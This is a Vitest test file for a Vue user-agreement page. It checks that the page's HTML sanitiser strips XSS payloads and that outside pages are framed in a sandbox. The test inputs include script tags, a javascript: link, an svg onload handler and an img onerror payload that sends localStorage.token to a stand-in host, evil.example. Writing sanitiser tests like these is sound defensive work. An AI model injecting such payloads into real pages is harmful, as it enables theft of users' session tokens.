// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import { reactive } from 'vue'
import { createShell } from '../../App'
import { MemoryPlatform } from '../../platform/memory'
import { siteFromSettings } from '../../site'
import ProtocolPage from './protocol'
import ProtocolView from './protocol.vue'

/**
 * The shell is created before the page because ProtocolPage reaches it through getApp(). onLoad
 * does not run here, so the view draws exactly the fields given: protocol stays '' and both
 * web_url fields keep their defaults unless a test sets them. fields comes last in Object.assign
 * and can replace the title.
 */
function render(fields: Partial<ProtocolPage>) {
  createShell(new MemoryPlatform(), siteFromSettings({}, 'http://op.test'))
  const page = reactive(Object.assign(new ProtocolPage(), { title: '用户协议' }, fields)) as ProtocolPage
  return mount(ProtocolView, { props: { page } })
}

describe('the agreement page on screen', () => {
  it.each([
    ['<p>条款</p><script>alert(1)</script>', '<p>条款</p>'],
    ['<img src="x" onerror="fetch(\'//evil.example/\'+localStorage.token)">', '<img src="x">'],
    ['<a href="javascript:alert(1)">点此</a>', '<a>点此</a>'],
    ['<iframe src="https://evil.example"></iframe><p>ok</p>', '<p>ok</p>'],
    ['<form action="https://evil.example"><input name="pw"></form><p>ok</p>', '<p>ok</p>'],
  ])('draws %s as %s', (dirty, clean) => {
    const wrapper = render({ protocol: dirty })
    expect(wrapper.find('.protocol__text').html()).toContain(clean)
    // The wanted markup alone would not show that the removed part is gone, since leftovers could
    // stand beside it.
    expect(wrapper.find('.protocol__text').html()).not.toMatch(/script|onerror|javascript:|iframe|<form/)
  })

  it('draws a stored phone guide through the same sanitiser', () => {
    const wrapper = render({ protocol: '<p>打开自启动</p><svg onload="alert(1)"></svg>' })
    expect(wrapper.find('.protocol__text').html()).not.toContain('onload')
  })

  it('a text that sanitises to nothing shows the empty state with the title', () => {
    // hasText accepts this raw string, so showsText is true; the empty state appears only if the
    // view judges the text after sanitising.
    const wrapper = render({ protocol: '<script>alert(1)</script>' })
    expect(wrapper.find('.protocol__text').exists()).toBe(false)
    expect(wrapper.find('.no-hint__after').text()).toBe('用户协议')
  })

  it('frames an outside page in a sandbox without the app\'s origin', () => {
    const wrapper = render({ web_url: 'https://beian.example.gov/' })
    const frame = wrapper.find('iframe')
    expect(frame.attributes('src')).toBe('https://beian.example.gov/')
    // Without allow-same-origin the framed document gets an opaque origin. The exact match makes
    // an added token fail.
    expect(frame.attributes('sandbox')).toBe('allow-scripts allow-forms allow-popups')
    expect(frame.attributes('referrerpolicy')).toBe('no-referrer')
  })

  it('shows the empty state for a refused address', () => {
    // web_url stays '' for a refused address, so there is nothing to frame.
    const wrapper = render({ web_url_refused: true })
    expect(wrapper.find('iframe').exists()).toBe(false)
    expect(wrapper.find('.no-hint__after').text()).toBe('用户协议')
  })
})
